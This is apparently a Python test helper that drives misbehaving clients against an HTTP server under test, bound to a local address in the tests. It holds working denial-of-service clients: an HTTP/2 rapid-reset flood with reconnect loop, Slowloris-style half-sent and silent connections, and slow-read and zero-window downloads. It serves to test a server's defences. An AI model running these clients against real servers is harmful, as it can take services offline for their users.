#!/usr/bin/env python3
"""Misbehaving clients for the hosting attack tests. Every mode is bounded in
connections and seconds and talks only to the address it is given (the tests
give 127.0.0.1 inside a network namespace of their own). The modes but
rapid-reset write "connected" to standard error once every connection is
made and has sent what it sends.

  rapid-reset HOST PORT CONNECTIONS SECONDS
      HTTP/2 connections that open streams and reset them at once, as fast as
      they can; prints how many connections the server ended (GOAWAY or close).
  rapid-reset-loop HOST PORT CONNECTIONS SECONDS
      The same for SECONDS, with a new connection for every one the server
      closes; prints the streams sent and the connections used.
  half-sent HOST PORT COUNT SECONDS
      COUNT connections that each send part of a request head and then wait;
      prints how many the server closed before SECONDS ran out.
  silent HOST PORT COUNT SECONDS
      The same with connections that send nothing at all.
  no-read-h1 HOST PORT COUNT PATH SECONDS
      COUNT HTTP/1.1 downloads of PATH whose client never reads for SECONDS;
      prints how many it then sees closed (bytes the server queued before it
      closed may still hide the end; the tests look at the server's side).
  no-read-h2 HOST PORT COUNT STREAMS PATH SECONDS
      The same over HTTP/2, STREAMS downloads on each connection.
  trickle-h1 HOST PORT COUNT PATH SECONDS
      COUNT HTTP/1.1 downloads of PATH whose client takes 100 bytes every
      0.1 s for SECONDS; prints how many it saw closed.
  trickle-h2 HOST PORT COUNT STREAMS PATH SECONDS WINDOW
      HTTP/2 downloads that start with a window of 0 bytes; every 0.1 s the
      client sends a PING and, when WINDOW is not 0, opens the connection's
      and the first stream's window by WINDOW bytes. Prints how many
      connections the server closed before SECONDS ran out.
"""

import select
import socket
import struct
import sys
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def request_block(host, path):
    # :method GET, :scheme http, then :path and :authority as literals
    # without indexing (static table names 4 and 1).
    def literal(index, value):
        value = value.encode()
        return bytes([index]) + bytes([len(value)]) + value
    return b"\x82\x86" + literal(4, path) + literal(1, host)


def connected():
    print("connected", file=sys.stderr, flush=True)


def connect(host, port, small_buffer=False):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if small_buffer:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
    s.settimeout(5)
    s.connect((host, port))
    s.setblocking(False)
    return s


def closed_by_peer(s):
    """Reads what is waiting; True once the server has closed or reset."""
    try:
        while True:
            data = s.recv(1 << 20)
            if not data:
                return True
    except BlockingIOError:
        return False
    except OSError:
        return True


def ends_soon(s, seconds):
    """Reads on (the server may still be sending what it queued before it
    closed); True when the stream ends or is reset within `seconds`."""
    s.setblocking(True)
    s.settimeout(0.5)
    deadline = time.monotonic() + seconds
    while time.monotonic() < deadline:
        try:
            if not s.recv(1 << 20):
                return True
        except socket.timeout:
            continue
        except OSError:
            return True
    return False


def has_goaway(buffer):
    at = 0
    while at + 9 <= len(buffer):
        length = int.from_bytes(buffer[at:at + 3], "big")
        if buffer[at + 3] == 7:
            return True
        at += 9 + length
    return False


def ended_by_server(s, received):
    """Reads what is waiting; True once the server has closed or reset, or,
    when `received` collects what it sent, has sent GOAWAY. Only the frame
    headers matter: `received` is kept small."""
    if received is None:
        return closed_by_peer(s)
    try:
        while True:
            data = s.recv(1 << 16)
            if not data:
                return True
            received += data
            if has_goaway(received):
                return True
            if len(received) > (1 << 20):
                del received[:]
    except BlockingIOError:
        return False
    except OSError:
        return True


def rapid_reset(host, port, connections, seconds, replace=False):
    """CONNECTIONS connections open streams and reset them at once, 100 a
    turn each, for SECONDS or until the server has ended them all (GOAWAY or
    close); prints how many it ended. With `replace`, a new connection takes
    the place of every one the server closes (what it sends is not looked
    at, so that the client spends its time sending), and the streams sent and
    connections used are printed instead."""
    block = request_block(f"{host}:{port}", "/api/features")
    deadline = time.monotonic() + seconds
    live = {}  # socket -> [next stream id, bytes received (None: not looked at)]
    ended = 0
    opened = 0
    streams = 0
    while time.monotonic() < deadline and (replace or opened == 0 or live):
        while len(live) < connections and (replace or opened < connections):
            try:
                s = connect(host, port)
                s.sendall(PREFACE + frame(4, 0, 0))
            except OSError:
                if not replace:
                    raise
                time.sleep(0.01)
                continue
            live[s] = [1, None if replace else bytearray()]
            opened += 1
        for s, state in list(live.items()):
            batch = bytearray()
            stream = state[0]
            for _ in range(100):
                batch += frame(1, 0x5, stream, block)  # HEADERS, END_STREAM | END_HEADERS
                batch += frame(3, 0, stream, struct.pack(">I", 8))  # RST_STREAM CANCEL
                stream += 2
            done = stream > 0x7FFFFF00
            try:
                s.send(batch)
                state[0] = stream
                streams += 100
            except BlockingIOError:
                pass
            except OSError:
                done = True
            if done or ended_by_server(s, state[1]):
                del live[s]
                s.close()
                ended += 1
    for s in live:
        s.close()
    if replace:
        print(streams, opened)
    else:
        print(ended)


def hold_until_closed(sockets, seconds):
    deadline = time.monotonic() + seconds
    poller = select.poll()
    by_fd = {s.fileno(): s for s in sockets}
    for fd in by_fd:
        poller.register(fd, select.POLLIN)
    closed = 0
    while by_fd and time.monotonic() < deadline:
        for fd, _ in poller.poll(200):
            if fd in by_fd and closed_by_peer(by_fd[fd]):
                poller.unregister(fd)
                del by_fd[fd]
                closed += 1
    for s in sockets:
        s.close()
    print(closed)


def half_sent(host, port, count, seconds, silent=False):
    sockets = []
    for i in range(count):
        try:
            s = connect(host, port)
        except OSError:
            continue
        try:
            if not silent:
                s.send(b"GET /api/features HTTP/1.1\r\nHost: x\r\nX-Part: %d" % i)
        except OSError:
            pass
        sockets.append(s)
    connected()
    hold_until_closed(sockets, seconds)


def no_read_h1(host, port, count, path, seconds):
    sockets = []
    for _ in range(count):
        s = connect(host, port, small_buffer=True)
        s.send(b"GET %s HTTP/1.1\r\nHost: x\r\n\r\n" % path.encode())
        sockets.append(s)
    connected()
    # Never read until the time is up.
    time.sleep(seconds)
    closed = sum(1 for s in sockets if closed_by_peer(s))
    for s in sockets:
        s.close()
    print(closed)


def no_read_h2(host, port, count, streams, path, seconds):
    sockets = []
    block = request_block(f"{host}:{port}", path)
    for _ in range(count):
        s = connect(host, port, small_buffer=True)
        data = PREFACE + frame(4, 0, 0)
        for i in range(streams):
            data += frame(1, 0x5, 1 + 2 * i, block)
        s.send(data)
        sockets.append(s)
    connected()
    time.sleep(seconds)
    closed = sum(1 for s in sockets if ends_soon(s, 3))
    for s in sockets:
        s.close()
    print(closed)


def trickle_h1(host, port, count, path, seconds):
    sockets = []
    for _ in range(count):
        s = connect(host, port, small_buffer=True)
        s.send(b"GET %s HTTP/1.1\r\nHost: x\r\n\r\n" % path.encode())
        sockets.append(s)
    connected()
    deadline = time.monotonic() + seconds
    open_sockets = list(sockets)
    closed = 0
    while open_sockets and time.monotonic() < deadline:
        time.sleep(0.1)
        for s in list(open_sockets):
            try:
                if not s.recv(100):
                    open_sockets.remove(s)
                    closed += 1
            except BlockingIOError:
                pass
            except OSError:
                open_sockets.remove(s)
                closed += 1
    for s in sockets:
        s.close()
    print(closed)


def trickle_h2(host, port, count, streams, path, seconds, window):
    sockets = []
    block = request_block(f"{host}:{port}", path)
    # SETTINGS_INITIAL_WINDOW_SIZE 0: no stream may carry data until the
    # client opens its window.
    settings = frame(4, 0, 0, struct.pack(">HI", 4, 0))
    for _ in range(count):
        s = connect(host, port)
        data = PREFACE + settings
        for i in range(streams):
            data += frame(1, 0x5, 1 + 2 * i, block)
        s.send(data)
        sockets.append(s)
    connected()
    deadline = time.monotonic() + seconds
    open_sockets = list(sockets)
    while open_sockets and time.monotonic() < deadline:
        time.sleep(0.1)
        for s in list(open_sockets):
            if closed_by_peer(s):
                open_sockets.remove(s)
                continue
            tick = frame(6, 0, 0, b"12345678")
            if window:
                tick += frame(8, 0, 0, struct.pack(">I", window)) + frame(8, 0, 1, struct.pack(">I", window))
            try:
                s.send(tick)
            except BlockingIOError:
                pass
            except OSError:
                open_sockets.remove(s)
    closed = len(sockets) - len(open_sockets)
    for s in sockets:
        s.close()
    print(closed)


def main(argv):
    mode, host, port = argv[1], argv[2], int(argv[3])
    if mode == "rapid-reset":
        rapid_reset(host, port, int(argv[4]), float(argv[5]))
    elif mode == "rapid-reset-loop":
        rapid_reset(host, port, int(argv[4]), float(argv[5]), replace=True)
    elif mode == "half-sent":
        half_sent(host, port, int(argv[4]), float(argv[5]))
    elif mode == "silent":
        half_sent(host, port, int(argv[4]), float(argv[5]), silent=True)
    elif mode == "no-read-h1":
        no_read_h1(host, port, int(argv[4]), argv[5], float(argv[6]))
    elif mode == "no-read-h2":
        no_read_h2(host, port, int(argv[4]), int(argv[5]), argv[6], float(argv[7]))
    elif mode == "trickle-h1":
        trickle_h1(host, port, int(argv[4]), argv[5], float(argv[6]))
    elif mode == "trickle-h2":
        trickle_h2(host, port, int(argv[4]), int(argv[5]), argv[6], float(argv[7]), int(argv[8]))
    else:
        raise SystemExit(__doc__)


if __name__ == "__main__":
    main(sys.argv)
